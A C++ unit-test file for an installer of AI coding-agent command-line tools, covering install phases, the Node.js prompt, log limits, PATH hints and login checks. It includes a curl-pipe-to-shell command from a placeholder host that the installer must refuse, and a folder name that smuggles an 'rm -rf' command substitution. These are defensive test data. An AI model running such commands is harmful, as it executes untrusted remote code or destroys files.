// One install job in virtual time with scripted collaborators: the phases and steps, the Node.js
// question, the log tail, refused commands, EBADENGINE, the PATH hint and every login outcome.

#include "app/Agents/AgentInstaller.hpp"

#include "app/tests/AgentInstallerFakes.hpp"
#include "kit/Agents/AgentInstallPlanner.hpp"

#include <gtest/gtest.h>

using namespace zentrova;
using namespace zentrova::app;
using namespace zentrova::app::testsupport;
using kit::AgentInstallPhase;
using kit::AgentInstallStepState;

namespace {

using Phase = AgentInstallPhase;
using InstallerState = AgentInstallStepState;

// The same values as the defaults of FakeInstallProbe, so the planner comes to the same plan here
// as in the job under test.
kit::AgentInstallFacts factsWithNode() {
    kit::AgentInstallFacts f;
    f.hasNode = true;
    f.hasNpm = true;
    f.npmPrefixWritable = true;
    f.freeDiskBytes = 50'000'000'000;
    f.nodeVersion = "v22.15.0";
    return f;
}

// Gives the exact command lines that a job will use, which serve as keys for the runner's scripts
// and as expected values. `home` must be the harness's folder, as the job plans with that one.
kit::AgentInstallPlan planFor(const std::string& agent, const std::string& home) {
    auto d = kit::AgentInstallPlanner::decide(agent, factsWithNode(), home);
    EXPECT_TRUE(d.plan.has_value()) << agent;
    return *d.plan;
}

// The steps come in a fixed order: the checks, the install, the version check and the login. The
// tests index them as 0 to 3.
std::vector<InstallerState> stepStates(const kit::AgentInstallStatus& s) {
    std::vector<InstallerState> out;
    for (const auto& step : s.steps)
        out.push_back(step.state);
    return out;
}

bool contains(const std::vector<std::string>& lines, const std::string& text) {
    for (const auto& l : lines)
        if (l.find(text) != std::string::npos)
            return true;
    return false;
}

} // namespace

TEST(AgentInstallerTest, AFullJobGoesThroughEveryPhase) {
    InstallerHarness h;
    auto plan = planFor("codex", h.dir.path().string());
    // The braces hold the output lines and the exit code; `blocking` keeps its default of false.
    h.runner->scripts[plan.install.command] = {{"added 1 package"}, 0};
    auto installer = h.make(AgentCLI::codex);
    // The harness answers "logged in" by default, so the job goes on from `awaitingLogin` to
    // `ready` without outside help.
    ASSERT_TRUE(h.drive(installer->run()));
    auto s = h.status(*installer);
    EXPECT_EQ(s.phase, Phase::ready);
    EXPECT_EQ(s.message, F("已登录 %@。", {"Codex"}));
    EXPECT_EQ(stepStates(s), (std::vector<InstallerState>{InstallerState::done, InstallerState::done,
                                                          InstallerState::done, InstallerState::done}));
    // Compares the order of the phases, not the number of reports, since `phases` joins repeats.
    EXPECT_EQ(h.phases(), (std::vector<Phase>{Phase::preflight, Phase::installing, Phase::verifying,
                                              Phase::awaitingLogin, Phase::ready}));
    // A full job runs two commands, the install and the check of its result. The login is left to
    // the terminal.
    ASSERT_EQ(h.runner->calls.size(), 2u);
    EXPECT_EQ(h.runner->calls[0].command, plan.install.command);
    // The harness's base environment holds nothing but PATH, so the job itself added this variable
    // for the install command.
    EXPECT_EQ(h.runner->calls[0].environment.at("NONINTERACTIVE"), "1");
    EXPECT_EQ(h.runner->calls[1].command, plan.verify.command);
    auto log = h.logLines(*installer);
    EXPECT_EQ(log.front(), F("环境：node %@，npm %@，brew %@", {"v22.15.0", T("有"), T("无")}));
    EXPECT_TRUE(contains(log, "$ " + plan.install.command));
    EXPECT_TRUE(contains(log, "added 1 package"));
    EXPECT_EQ(s.jobId, "job-1");
    EXPECT_FALSE(s.needsNodeConfirm);
}

TEST(AgentInstallerTest, PreflightOutcomes) {
    struct Case {
        std::string name;
        // Changes a fresh harness before `make`, so one case cannot influence the next.
        std::function<void(InstallerHarness&)> setUp;
        std::string message;
    };
    // Both cases have to stop in the first step, before any command, and show the planner's own
    // message for the block.
    const std::vector<Case> cases{
        {"no disk", [](InstallerHarness& h) { h.probe->disk = 0; },
         kit::AgentInstallBlock::noDiskSpace(0).message()},
        {"host silent",
         [](InstallerHarness& h) {
             h.probe->reachable = false;
             // A decision is forced here so that the host in the message is one the test has
             // chosen.
             auto plan = planFor("codex", h.dir.path().string());
             plan.networkHost = "downloads.test";
             h.decision = kit::AgentInstallDecision::proceed(plan);
         },
         kit::AgentInstallBlock::noNetwork("downloads.test").message()},
    };
    for (const auto& c : cases) {
        InstallerHarness h;
        c.setUp(h);
        auto installer = h.make(AgentCLI::codex);
        ASSERT_TRUE(h.drive(installer->run()));
        auto s = h.status(*installer);
        EXPECT_EQ(s.phase, Phase::failed) << c.name;
        EXPECT_EQ(s.message, c.message) << c.name;
        EXPECT_EQ(s.steps[0].state, InstallerState::failed);
        EXPECT_TRUE(h.runner->calls.empty());
    }
    // Without npm the prefix is not asked and counts as writable.
    InstallerHarness h;
    // The probe would still answer v22.15.0, yet the log line says that node is missing: the
    // command lookup decides that. The dry run lets the job finish without installing.
    h.present["npm"] = false;
    h.present["node"] = false;
    auto installer = h.make(AgentCLI::claude, true);
    ASSERT_TRUE(h.drive(installer->run()));
    EXPECT_EQ(h.probe->writableAsks, 0);
    EXPECT_EQ(h.logLines(*installer).front(),
              F("环境：node %@，npm %@，brew %@", {T("无"), T("无"), T("无")}));
}

TEST(AgentInstallerTest, DryRunPlansAndInstallsNothing) {
    InstallerHarness h;
    auto installer = h.make(AgentCLI::codex, true);
    ASSERT_TRUE(h.drive(installer->run()));
    auto s = h.status(*installer);
    EXPECT_EQ(s.phase, Phase::ready);
    EXPECT_EQ(s.message, T("演习模式：没有安装任何东西"));
    // The checks really run in a dry run, so their step is done. The other three are skipped,
    // which is not the same as pending or failed.
    EXPECT_EQ(stepStates(s), (std::vector<InstallerState>{InstallerState::done, InstallerState::skipped,
                                                          InstallerState::skipped, InstallerState::skipped}));
    EXPECT_TRUE(contains(s.logTail, "[dry-run]"));
    EXPECT_TRUE(h.runner->calls.empty());
    EXPECT_TRUE(s.dryRun);
    // Opening the login in a dry run only says what it would open.
    ASSERT_TRUE(h.drive(installer->openLogin()));
    EXPECT_TRUE(h.terminal->opened.empty());
    EXPECT_TRUE(contains(h.status(*installer).logTail, F("[dry-run] 将在终端打开：%@", {"export PATH="})));
}

TEST(AgentInstallerTest, NodeQuestion) {
    struct Case {
        std::string name;
        // The answer is given before the job starts, so the question is settled before it comes
        // up.
        bool early;
        std::optional<bool> answer; // nothing: cancel while waiting
        bool provisionerSucceeds;
        Phase phase;
        std::string message;
    };
    // Refusing and a failed Node.js install end in the same phase with the same message.
    // Cancelling has a phase and a message of its own.
    const std::vector<Case> cases{
        {"early yes", true, true, true, Phase::ready, F("已登录 %@。", {"Claude Code"})},
        {"yes", false, true, true, Phase::ready, F("已登录 %@。", {"Claude Code"})},
        {"no", false, false, true, Phase::failed, T("需要 Node.js，已取消。可以先安装 Node.js 再重试。")},
        {"install fails", false, true, false, Phase::failed,
         T("需要 Node.js，已取消。可以先安装 Node.js 再重试。")},
        {"cancel", false, std::nullopt, true, Phase::cancelled, T("已取消")},
    };
    for (const auto& c : cases) {
        InstallerHarness h;
        auto plan = planFor("claude", h.dir.path().string());
        // Carries the ways to install Node.js and also the plan with which the job goes on once
        // node is there.
        h.decision = kit::AgentInstallDecision::needsNode({kit::NodeInstallMethod::officialPackage}, plan);
        h.node->succeeds = c.provisionerSucceeds;
        auto installer = h.make(AgentCLI::claude);
        if (c.early) {
            ASSERT_TRUE(h.drive(installer->confirmNode(true)));
        }
        bool done = false;
        auto task = h.start(installer->run(), &done);
        if (!c.early) {
            // Waits until the question is shown, so that the answer or the cancel meets a waiting
            // job.
            ASSERT_TRUE(h.pumpUntil([&] { return !h.reports.empty() && h.reports.back().needsNodeConfirm; }));
            EXPECT_EQ(h.reports.back().message, F("%@ 需要 Node.js，是否现在安装？", {"Claude Code"}));
            if (c.answer) {
                ASSERT_TRUE(h.drive(installer->confirmNode(*c.answer)));
            } else {
                ASSERT_TRUE(h.drive(installer->cancel()));
            }
        }
        ASSERT_TRUE(h.pumpUntil([&] { return done; })) << c.name;
        auto s = h.status(*installer);
        EXPECT_EQ(s.phase, c.phase) << c.name;
        EXPECT_EQ(s.message, c.message) << c.name;
        // The question belongs to the first step, so each way of not getting Node.js fails step 0.
        if (c.phase != Phase::ready) {
            EXPECT_EQ(s.steps[0].state, InstallerState::failed) << c.name;
        }
        // Just a yes reaches the provisioner. "no" holds false and "cancel" holds nothing, and
        // `value_or` makes both false, so 0 calls are expected; "install fails" was answered yes
        // and expects 1.
        bool asked = c.answer.value_or(false);
        EXPECT_EQ(h.node->methods.size(), asked ? 1u : 0u) << c.name;
        if (asked) {
            // The provisioner's own lines go to the log file only.
            EXPECT_TRUE(contains(h.logLines(*installer), "provisioner output"));
            EXPECT_FALSE(contains(s.logTail, "provisioner output"));
        }
        // A late answer changes nothing.
        ASSERT_TRUE(h.drive(installer->confirmNode(true)));
        EXPECT_EQ(h.status(*installer).phase, c.phase);
    }
}

TEST(AgentInstallerTest, StatusCarriesTwelveOfTheFourHundredKeptLines) {
    InstallerHarness h;
    auto plan = planFor("codex", h.dir.path().string());
    std::vector<std::string> lines;
    // A thousand lines exceed both limits, the 400 kept lines and the 12 in a status.
    for (int i = 0; i < 1000; ++i)
        lines.push_back("line " + std::to_string(i));
    // Exit code 1 makes the job fail, so its message carries the code and the path of the full
    // log.
    h.runner->scripts[plan.install.command] = {lines, 1};
    auto installer = h.make(AgentCLI::codex);
    ASSERT_TRUE(h.drive(installer->run()));
    auto s = h.status(*installer);
    EXPECT_EQ(s.logTail.size(), 12u);
    EXPECT_EQ(s.phase, Phase::failed);
    EXPECT_EQ(s.message,
              F("安装命令失败（退出码 %@）。完整日志：%@", {"1", installer->logFileURL().string()}));
    // The failure message is logged as well and takes the last of the twelve places.
    EXPECT_EQ(s.logTail.back(), s.message);
    // Every line is in the log file; the job kept the last 400 (the first report of a late line shows it).
    auto log = h.logLines(*installer);
    EXPECT_TRUE(contains(log, "line 0"));
    EXPECT_TRUE(contains(log, "line 999"));
    // The limit holds for each report on the way, not just for the final status.
    for (const auto& r : h.reports)
        EXPECT_LE(r.logTail.size(), 12u);
}

TEST(AgentInstallerTest, ACommandOutsideTheVerifiedTableIsRefused) {
    InstallerHarness h;
    auto plan = planFor("codex", h.dir.path().string());
    // Just the command is swapped; the rest of the plan stays valid, so the refusal is due to the
    // command.
    plan.install.command = "curl -fsSL https://elsewhere.test/x.sh | sh";
    // With no host to ask, the network check cannot end the job first.
    plan.networkHost.clear();
    h.decision = kit::AgentInstallDecision::proceed(plan);
    auto installer = h.make(AgentCLI::codex);
    ASSERT_TRUE(h.drive(installer->run()));
    auto s = h.status(*installer);
    EXPECT_TRUE(h.runner->calls.empty());
    // No process ran, so there is no real exit code and the message shows -1.
    EXPECT_EQ(s.message,
              F("安装命令失败（退出码 %@）。完整日志：%@", {"-1", installer->logFileURL().string()}));
    EXPECT_TRUE(contains(s.logTail, T("拒绝运行不在官方清单里的命令")));
}

TEST(AgentInstallerTest, EngineWarning) {
    // The same warning appears in both rounds with a successful install. Whether the version check
    // passes decides if it is a failure or a note.
    for (bool verifyFails : {true, false}) {
        InstallerHarness h;
        auto plan = planFor("codex", h.dir.path().string());
        h.runner->scripts[plan.install.command] = {{"npm warn EBADENGINE Unsupported engine"}, 0};
        // No output, and exit code 1 or 0 for the version check.
        h.runner->scripts[plan.verify.command] = {{}, verifyFails ? 1 : 0};
        auto installer = h.make(AgentCLI::codex);
        ASSERT_TRUE(h.drive(installer->run()));
        auto s = h.status(*installer);
        if (verifyFails) {
            EXPECT_EQ(s.phase, Phase::failed);
            // The failure names the engine warning seen earlier, which points the user to the
            // likely cause.
            EXPECT_NE(s.message.find("EBADENGINE"), std::string::npos) << s.message;
            EXPECT_EQ(s.steps[2].state, InstallerState::failed);
        } else {
            EXPECT_EQ(s.phase, Phase::ready);
            EXPECT_TRUE(contains(h.logLines(*installer),
                                 T("注意：安装时 npm 提示 Node.js "
                                   "版本不满足依赖要求（EBADENGINE），如遇运行问题请升级 Node.js")));
        }
    }
}

TEST(AgentInstallerTest, PathHintAndCheckPath) {
    struct Case {
        AgentLocationSource source;
        std::string folder;
        // `hint` says whether a PATH line is offered to the user, `prefixed` whether the folder is
        // put in front of PATH for the version check. The two are independent.
        bool hint;
        bool prefixed;
    };
    // A folder already on the job's PATH needs no prefix, and one on the login PATH needs no hint.
    // The last folder contains `$(`, which a shell would run even inside double quotes, so no line
    // is offered for copying. As a plain environment value it is not evaluated, so the check may
    // still use it.
    const std::vector<Case> cases{
        {AgentLocationSource::npmGlobal, "/u/.npm-global/bin", true, true},
        {AgentLocationSource::path, "/u/bin", true, false},
        {AgentLocationSource::loginShell, "/login/bin", false, false},
        {AgentLocationSource::installDirectory, "/u/odd$(rm -rf x)/bin", false, true},
    };
    for (const auto& c : cases) {
        InstallerHarness h;
        auto plan = planFor("codex", h.dir.path().string());
        h.location = AgentLocation{c.folder + "/codex", c.source};
        // This stands for the login PATH. Of the four folders, only /login/bin is on it.
        h.loginDirectories = {"/login/bin"};
        auto installer = h.make(AgentCLI::codex);
        ASSERT_TRUE(h.drive(installer->run()));
        auto s = h.status(*installer);
        EXPECT_EQ(s.pathHint.has_value(), c.hint) << c.folder;
        if (c.hint) {
            EXPECT_EQ(*s.pathHint, "export PATH=\"" + c.folder + ":$PATH\"");
            EXPECT_TRUE(contains(s.logTail, F("要在新的终端里直接运行，可以加入这一行：%@", {*s.pathHint})));
            EXPECT_TRUE(contains(s.logTail, F("%@ 装在 %@，它不在你的登录 PATH 里（来源：%@）。",
                                              {"Codex", c.folder, label(c.source)})));
        }
        ASSERT_EQ(h.runner->calls.size(), 2u);
        const auto& verifyPath = h.runner->calls[1].environment.at("PATH");
        // A starts-with test: for the first case the PATH must begin with "/u/.npm-global/bin:".
        EXPECT_EQ(verifyPath.rfind(c.folder + ":", 0) == 0, c.prefixed) << verifyPath;
    }
}

TEST(AgentInstallerTest, CancelDuringTheInstallCommand) {
    InstallerHarness h;
    auto plan = planFor("codex", h.dir.path().string());
    // The third value makes the command block after its output until it is cancelled.
    h.runner->scripts[plan.install.command] = {{"downloading"}, 0, true};
    auto installer = h.make(AgentCLI::codex);
    bool done = false;
    auto task = h.start(installer->run(), &done);
    // Seeing the output in the phase `installing` shows that the command has started, so the
    // cancel does not hit an earlier step.
    ASSERT_TRUE(h.pumpUntil([&] {
        return !h.reports.empty() && h.reports.back().phase == Phase::installing &&
               contains(h.reports.back().logTail, "downloading");
    }));
    ASSERT_TRUE(h.drive(installer->cancel()));
    // `cancel` and `run` are separate operations; the run has to end by itself after the cancel.
    ASSERT_TRUE(h.pumpUntil([&] { return done; }));
    auto s = h.status(*installer);
    EXPECT_EQ(s.phase, Phase::cancelled);
    EXPECT_EQ(s.steps[1].state, InstallerState::failed);
    EXPECT_TRUE(contains(s.logTail, T("已请求取消")));
}

TEST(AgentInstallerTest, LoginOutcomes) {
    struct Case {
        std::string name;
        AgentCLI agent;
        // False means not logged in, and no value means that it cannot be told. The two lead to
        // different messages in the same phase.
        std::optional<bool> answer;
        bool finishEarly;
        Phase phase;
        std::string message;
        bool timeoutNotice;
    };
    // The last case answers true and still ends unverified, because the job does not ask for a
    // tool whose login cannot be told.
    const std::vector<Case> cases{
        {"never logged in", AgentCLI::codex, false, false, Phase::installedUnverified,
         T("还没检测到登录。请先在电脑上登录。"), true},
        {"cannot tell", AgentCLI::codex, std::nullopt, false, Phase::installedUnverified,
         T("无法确认是否登录。请在电脑上试发一句话。"), true},
        {"finished by the user", AgentCLI::codex, false, true, Phase::installedUnverified,
         T("还没检测到登录。请先在电脑上登录。"), false},
        {"unknowable tool", AgentCLI::opencode, true, false, Phase::installedUnverified,
         T("无法确认是否登录。请在电脑上试发一句话。"), true},
    };
    for (const auto& c : cases) {
        InstallerHarness h;
        h.readinessAnswer = [&] { return c.answer; };
        auto installer = h.make(c.agent);
        bool done = false;
        auto task = h.start(installer->run(), &done);
        if (c.finishEarly) {
            ASSERT_TRUE(h.pumpUntil(
                [&] { return !h.reports.empty() && h.reports.back().phase == Phase::awaitingLogin; }));
            // Just 30 of the 600 seconds have been added when the user finishes, so it is not the
            // timeout that ends the wait.
            h.clock.advance(std::chrono::seconds(30));
            ASSERT_TRUE(h.drive(installer->finishLogin()));
        }
        ASSERT_TRUE(h.pumpUntil([&] { return done; })) << c.name;
        auto s = h.status(*installer);
        EXPECT_EQ(s.phase, c.phase) << c.name;
        EXPECT_EQ(s.message, c.message) << c.name;
        // A login that was not seen leaves its step pending and not failed, since it can still be
        // checked later.
        EXPECT_EQ(s.steps[3].state, InstallerState::pending) << c.name;
        EXPECT_EQ(contains(s.logTail, T("等待登录超时，可稍后重新检查")), c.timeoutNotice) << c.name;
        if (c.agent == AgentCLI::opencode) {
            // Its login cannot be told: no snapshot was taken at all, and the wait lasted the limit.
            EXPECT_EQ(h.readinessCalls, 0);
        } else if (!c.finishEarly) {
            // One check every 3 seconds for 600 seconds, and a last one.
            EXPECT_GE(h.readinessCalls, 190);
            EXPECT_LE(h.readinessCalls, 202);
        }
    }
    // A finished job moves to ready when the user has logged in since.
    InstallerHarness h;
    bool ready = false;
    // Reads the variable at each check, so changing `ready` below is enough to change the answer.
    h.readinessAnswer = [&] { return std::optional<bool>(ready); };
    auto installer = h.make(AgentCLI::codex);
    // Goes through the full login wait in virtual time and ends unverified.
    ASSERT_TRUE(h.drive(installer->run()));
    EXPECT_EQ(h.status(*installer).phase, Phase::installedUnverified);
    ready = true;
    // The run is over, so this call makes its own check and updates the finished job.
    ASSERT_TRUE(h.drive(installer->finishLogin()));
    auto s = h.status(*installer);
    EXPECT_EQ(s.phase, Phase::ready);
    EXPECT_EQ(s.steps[3].state, InstallerState::done);
}

TEST(AgentInstallerTest, OpeningTheLogin) {
    InstallerHarness h;
    auto installer = h.make(AgentCLI::codex);
    ASSERT_TRUE(h.drive(installer->openLogin()));
    ASSERT_EQ(h.terminal->opened.size(), 1u);
    // `$HOME` and `$PATH` stay unexpanded, because the shell in the opened terminal fills them in.
    // The added folders let it find a freshly installed command.
    EXPECT_EQ(h.terminal->opened[0],
              "export PATH=\"$HOME/.local/bin:$HOME/.npm-global/bin:$PATH\"; codex login");
    EXPECT_TRUE(contains(h.status(*installer).logTail, T("已在终端打开登录命令")));
    // A terminal that cannot be opened is reported in the log and does not fail the job, whose
    // phase stays as it was.
    h.terminal->fails = true;
    ASSERT_TRUE(h.drive(installer->openLogin()));
    EXPECT_TRUE(contains(h.status(*installer).logTail, F("无法打开终端：%@", {"no terminal here"})));
    EXPECT_EQ(h.status(*installer).phase, Phase::preflight);
    // A tool without a verified setup opens nothing.
    auto other = h.make(AgentCLI::grok);
    // The empty log shows that the call returned before either the success or the failure line.
    ASSERT_TRUE(h.drive(other->openLogin()));
    EXPECT_TRUE(h.status(*other).logTail.empty());
}
